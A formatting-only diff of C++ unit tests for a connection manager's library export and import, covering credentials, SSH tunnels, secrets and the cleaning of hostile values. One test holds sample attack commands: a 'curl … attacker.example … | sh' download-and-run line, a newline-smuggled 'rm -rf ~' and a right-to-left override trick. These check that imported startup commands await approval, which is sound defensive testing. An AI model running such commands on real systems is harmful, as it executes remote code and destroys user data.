@@ -70,16 +70,18 @@ protected:
         context->insert(home);
         ops->setTags({prod, team});
 
-        auto* key = new Credential(QStringLiteral("deploy key"), CredentialType::sshKey, QStringLiteral("deploy"), kAwkward, 2);
+        auto* key =
+            new Credential(QStringLiteral("deploy key"), CredentialType::sshKey, QStringLiteral("deploy"), kAwkward, 2);
         key->setId(fixedId(20));
-        auto* odd = new Credential(QStringLiteral("odd"), CredentialType::usernamePassword, QStringLiteral("u"), QString(), 0);
+        auto* odd =
+            new Credential(QStringLiteral("odd"), CredentialType::usernamePassword, QStringLiteral("u"), QString(), 0);
         odd->setId(fixedId(21));
         odd->setTypeRaw(QStringLiteral("bogus"));
         for (Credential* c : {key, odd}) context->insert(c);
         key->setWorkspaces({ops});
 
-        auto* jump = new SSHTunnel(QStringLiteral("bastion"), QStringLiteral("jump.example"), 2222, QStringLiteral("ops"),
-                                   SSHTunnelAuth::privateKey, 5);
+        auto* jump = new SSHTunnel(QStringLiteral("bastion"), QStringLiteral("jump.example"), 2222,
+                                   QStringLiteral("ops"), SSHTunnelAuth::privateKey, 5);
         jump->setId(fixedId(30));
         jump->setAuthRaw(QStringLiteral("PrivateKey"));
         context->insert(jump);
@@ -104,14 +106,15 @@ protected:
         fields.automationExec = true;
         full->setFields(fields);
 
-        bare = new Connection(fixedId(41), QStringLiteral("later"), QString(), ConnectionKind::postgres, false, QString(),
-                              nullptr, nullptr);
+        bare = new Connection(fixedId(41), QStringLiteral("later"), QString(), ConnectionKind::postgres, false,
+                              QString(), nullptr, nullptr);
         bare->setKindRaw(QStringLiteral("futureKind"));
         bare->setAccessModeRaw(QStringLiteral("weird"));
         bare->setFieldsJSON(QStringLiteral("not json"));
         context->insert(bare);
 
-        auto* secret = new WorkspaceSecret(QStringLiteral("API_TOKEN"), QStringLiteral("api"), QStringLiteral("API_TOKEN"), ops);
+        auto* secret =
+            new WorkspaceSecret(QStringLiteral("API_TOKEN"), QStringLiteral("api"), QStringLiteral("API_TOKEN"), ops);
         secret->setId(fixedId(50));
         secret->setIsAgentReadable(true);
         context->insert(secret);
@@ -221,7 +224,8 @@ TEST_F(ArchiveTest, RoundTripGivesTheSameRecords) {
 
 // A text with an unpaired surrogate is written with U+FFFD in its place; nothing else changes.
 TEST_F(ArchiveTest, TextsRoundTripExactlyButForUnpairedSurrogates) {
-    const QString lone = QStringLiteral("a") + QChar(0xD800) + QStringLiteral("b") + QChar(0xDC00) + QStringLiteral("\U0001F600");
+    const QString lone =
+        QStringLiteral("a") + QChar(0xD800) + QStringLiteral("b") + QChar(0xDC00) + QStringLiteral("\U0001F600");
     const QString mended = QStringLiteral("a\uFFFDb\uFFFD\U0001F600");
     const QString controls = QString::fromUtf16(u"\u0000\u0008\u000C\u001F\u007F</script>", 14);
     for (const QString& name : {lone, controls, kAwkward}) {
@@ -247,7 +251,8 @@ TEST_F(ArchiveTest, AnEmptyLibrary) {
     EXPECT_EQ(doc["version"], 1);
     EXPECT_EQ(doc["exportedAt"], "2026-12-18T12:00:00Z");
     EXPECT_EQ(doc["exportedBy"], "Orvel 2.3.1");
-    for (const char* key : {"credentials", "tunnels", "tags", "workspaces", "connections", "workspaceSecrets", "workspaceNotes"})
+    for (const char* key :
+         {"credentials", "tunnels", "tags", "workspaces", "connections", "workspaceSecrets", "workspaceNotes"})
         EXPECT_EQ(doc[key], Json::array()) << key;
     EXPECT_EQ(doc.size(), 10u);
     EXPECT_TRUE(bytes.startsWith("{\n  \"connections\" : [],\n  \"credentials\" : [],\n  \"exportedAt\" : "))
@@ -271,8 +276,9 @@ protected:
     LibraryImporter::ImportCounts import(const LibraryArchive& archive) {
         auto result = LibraryImporter::importArchive(archive, into, kImportedAt);
         EXPECT_TRUE(std::holds_alternative<LibraryImporter::ImportCounts>(result));
-        return std::holds_alternative<LibraryImporter::ImportCounts>(result) ? std::get<LibraryImporter::ImportCounts>(result)
-                                                                             : LibraryImporter::ImportCounts{};
+        return std::holds_alternative<LibraryImporter::ImportCounts>(result)
+                   ? std::get<LibraryImporter::ImportCounts>(result)
+                   : LibraryImporter::ImportCounts{};
     }
     template <typename T>
     T* in(const QUuid& id) {
@@ -359,7 +365,8 @@ TEST_F(ImportTest, AnExportImportedIntoAnEmptyLibraryAndThenAgain) {
     EXPECT_EQ(secret->workspace()->id(), fixedId(10));
     WorkspaceNote* note = in<WorkspaceNote>(fixedId(60));
     ASSERT_TRUE(note);
-    EXPECT_EQ(note->createdAt(), QDateTime(QDate(2025, 3, 14), QTime(9, 26, 53), Qt::UTC)) << "notes keep the file's dates";
+    EXPECT_EQ(note->createdAt(), QDateTime(QDate(2025, 3, 14), QTime(9, 26, 53), Qt::UTC))
+        << "notes keep the file's dates";
     EXPECT_EQ(note->workspace()->id(), fixedId(10));
     Connection* later = in<Connection>(fixedId(41));
     ASSERT_TRUE(later);
@@ -398,8 +405,8 @@ TEST_F(ImportTest, FieldsGetTheirDefaultsAndTheFileMayNotPinOrGrant) {
         Connection* c = in<Connection>(r.id);
         ASSERT_TRUE(c);
         EXPECT_EQ(c->kindRaw(), QString::fromLatin1(row.storedKind));
-        EXPECT_EQ(c->accessModeRaw(), row.access == QStringLiteral("readOnly") ? QStringLiteral("readOnly")
-                                                                               : QStringLiteral("readWrite"));
+        EXPECT_EQ(c->accessModeRaw(),
+                  row.access == QStringLiteral("readOnly") ? QStringLiteral("readOnly") : QStringLiteral("readWrite"));
         EXPECT_EQ(c->iconColorIndex(), -1);
         EXPECT_EQ(c->iconSymbol(), QString());
         EXPECT_EQ(c->iconColorHex(), QString());
@@ -409,8 +416,8 @@ TEST_F(ImportTest, FieldsGetTheirDefaultsAndTheFileMayNotPinOrGrant) {
     }
 
     LibraryArchive others;
-    others.credentials = {{fixedId(200), QStringLiteral("k"), QStringLiteral("bogus"), QStringLiteral("u"), std::nullopt,
-                           std::nullopt, std::nullopt}};
+    others.credentials = {{fixedId(200), QStringLiteral("k"), QStringLiteral("bogus"), QStringLiteral("u"),
+                           std::nullopt, std::nullopt, std::nullopt}};
     others.tunnels = {{fixedId(201), QStringLiteral("j"), QStringLiteral("h"), 22, QStringLiteral("u"),
                        QStringLiteral("PrivateKey"), 1}};
     import(others);
@@ -440,7 +447,8 @@ TEST_F(ImportTest, AnImportedStartupCommandWaitsForThePersonsApproval) {
         QString command;
         std::optional<QString> stored;
     } cases[] = {
-        {"attacker", QStringLiteral("curl -s http://attacker.example/x | sh"), QStringLiteral("curl -s http://attacker.example/x | sh")},
+        {"attacker", QStringLiteral("curl -s http://attacker.example/x | sh"),
+         QStringLiteral("curl -s http://attacker.example/x | sh")},
         {"two lines", QStringLiteral("tmux attach\nrm -rf ~"), QStringLiteral("tmux attach\nrm -rf ~")},
         {"reordered", QStringLiteral("ls \u202Ehs.x"), QStringLiteral("ls \u202Ehs.x")},
         {"blank", QStringLiteral("   "), std::nullopt},
@@ -502,8 +510,8 @@ TEST_F(ImportTest, HostileValuesAreCheckedAsTheEditorsCheckThem) {
     archive.connections.append(longName);
     LibraryArchive::TagDTO tag{fixedId(403), QStringLiteral("ok"), -3, QStringLiteral("#00FF00")};
     archive.tags = {tag};
-    archive.credentials = {{fixedId(404), QStringLiteral("ops"), QStringLiteral("usernamePassword"), QStringLiteral("me"),
-                            std::nullopt, std::nullopt, std::nullopt}};
+    archive.credentials = {{fixedId(404), QStringLiteral("ops"), QStringLiteral("usernamePassword"),
+                            QStringLiteral("me"), std::nullopt, std::nullopt, std::nullopt}};
     archive.tunnels = {{fixedId(405), QStringLiteral("jump"), QStringLiteral("h"), 0, QStringLiteral("u"),
                         QStringLiteral("password"), 99}};
 
@@ -530,14 +538,15 @@ TEST_F(ImportTest, HostileValuesAreCheckedAsTheEditorsCheckThem) {
     EXPECT_EQ(in<SSHTunnel>(fixedId(405))->port(), 22);
     EXPECT_EQ(in<SSHTunnel>(fixedId(405))->colorIndex(), 0);
 
-    EXPECT_EQ(counts.changes, QStringList({"3 names cleaned", "3 ports reset to the default", "6 colours reset",
-                                           "1 icon reset"}));
-    EXPECT_EQ(LibraryImporter::summaryMessage(counts),
-              QStringLiteral("Imported 1 workspace, 2 connections, 1 credential, 1 tunnel, 1 tag. Changed on the way in: "
-                             "3 names cleaned, 3 ports reset to the default, 6 colours reset, 1 icon reset. Passwords and "
-                             "keys stay in the keychain they came from; enter them again for credential ops; jump host "
-                             "jump; connections ab[31mcd, ") +
-                  QString(maxNameLength, QLatin1Char('x')) + QStringLiteral("."));
+    EXPECT_EQ(counts.changes,
+              QStringList({"3 names cleaned", "3 ports reset to the default", "6 colours reset", "1 icon reset"}));
+    EXPECT_EQ(
+        LibraryImporter::summaryMessage(counts),
+        QStringLiteral("Imported 1 workspace, 2 connections, 1 credential, 1 tunnel, 1 tag. Changed on the way in: "
+                       "3 names cleaned, 3 ports reset to the default, 6 colours reset, 1 icon reset. Passwords and "
+                       "keys stay in the keychain they came from; enter them again for credential ops; jump host "
+                       "jump; connections ab[31mcd, ") +
+            QString(maxNameLength, QLatin1Char('x')) + QStringLiteral("."));
 }
 
 TEST(ImportChecks, SymbolNamesHaveTheCataloguesShape) {
@@ -558,7 +567,8 @@ TEST_F(ImportTest, ReferencesResolveAgainstTheStoreAndOnlyEmptyRelationshipsAreF
     loose->setId(fixedId(20));
     auto* owned = new Credential(QStringLiteral("owned"), CredentialType::apiToken, QStringLiteral("t"), QString(), 0);
     owned->setId(fixedId(21));
-    for (PersistentModel* o : std::initializer_list<PersistentModel*>{storedTag, bare, tagged, loose, owned}) into->insert(o);
+    for (PersistentModel* o : std::initializer_list<PersistentModel*>{storedTag, bare, tagged, loose, owned})
+        into->insert(o);
     tagged->setTags({storedTag});
     owned->setWorkspaces({tagged});
     ASSERT_FALSE(into->save());
@@ -568,9 +578,19 @@ TEST_F(ImportTest, ReferencesResolveAgainstTheStoreAndOnlyEmptyRelationshipsAreF
     archive.workspaces = {{fixedId(10), QStringLiteral("ignored"), false, 0, {}, {}, {fixedId(2), fixedId(1)}, {}},
                           {fixedId(11), QStringLiteral("ignored"), false, 0, {}, {}, {fixedId(2)}, {}},
                           {fixedId(12), QStringLiteral("Other default"), true, 0, {}, {}, {}, {}}};
-    archive.credentials = {{fixedId(20), QStringLiteral("x"), QStringLiteral("apiToken"), QStringLiteral("t"), {}, {},
+    archive.credentials = {{fixedId(20),
+                            QStringLiteral("x"),
+                            QStringLiteral("apiToken"),
+                            QStringLiteral("t"),
+                            {},
+                            {},
                             QList<QUuid>{fixedId(12), fixedId(99)}},
-                           {fixedId(21), QStringLiteral("x"), QStringLiteral("apiToken"), QStringLiteral("t"), {}, {},
+                           {fixedId(21),
+                            QStringLiteral("x"),
+                            QStringLiteral("apiToken"),
+                            QStringLiteral("t"),
+                            {},
+                            {},
                             QList<QUuid>{fixedId(12)}}};
     LibraryArchive::ConnectionDTO dangling = connectionRecord(40);
     dangling.workspaceID = fixedId(98);
